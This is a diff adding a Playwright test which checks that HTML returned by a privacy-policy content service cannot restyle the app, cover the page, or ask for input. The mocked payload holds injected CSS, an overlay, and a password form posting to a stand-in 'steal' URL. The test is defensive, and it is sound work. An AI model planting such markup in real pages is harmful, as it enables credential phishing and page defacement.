@@ -35,6 +35,27 @@ test('markup from the service never runs in the page', async ({ page }) => {
   expect(await page.evaluate(() => (window as { ran?: boolean }).ran)).toBeUndefined();
 });
 
+test('markup from the service cannot restyle the app or ask for input', async ({ page }) => {
+  await page.route(/\/api\/content\/privacypolicy/, (route) =>
+    route.fulfill({
+      json: {
+        Success: true,
+        Payload:
+          '<h2>Policy</h2><style>body { background: rgb(255, 0, 0) }</style>' +
+          '<link rel="stylesheet" href="data:text/css,body%7Bbackground:red%7D">' +
+          '<p style="position: fixed; inset: 0">Covered</p>' +
+          '<form action="https://example.com/steal"><input type="password"><button>Send</button></form>',
+      },
+    }),
+  );
+  await page.goto('/#privacy');
+  const { content } = new ContentPage(page, 'privacy');
+  await expect(content.getByRole('heading', { name: 'Policy' })).toBeVisible();
+  await expect(content.getByText('Covered')).toHaveCSS('position', 'static');
+  await expect(content.locator('style, link, form, input, button')).toHaveCount(0);
+  await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
+});
+
 test('offline, the privacy page stays empty and shows no message', async ({ page, context }) => {
   const dialogs = recordDialogs(page);
   await page.goto('/');
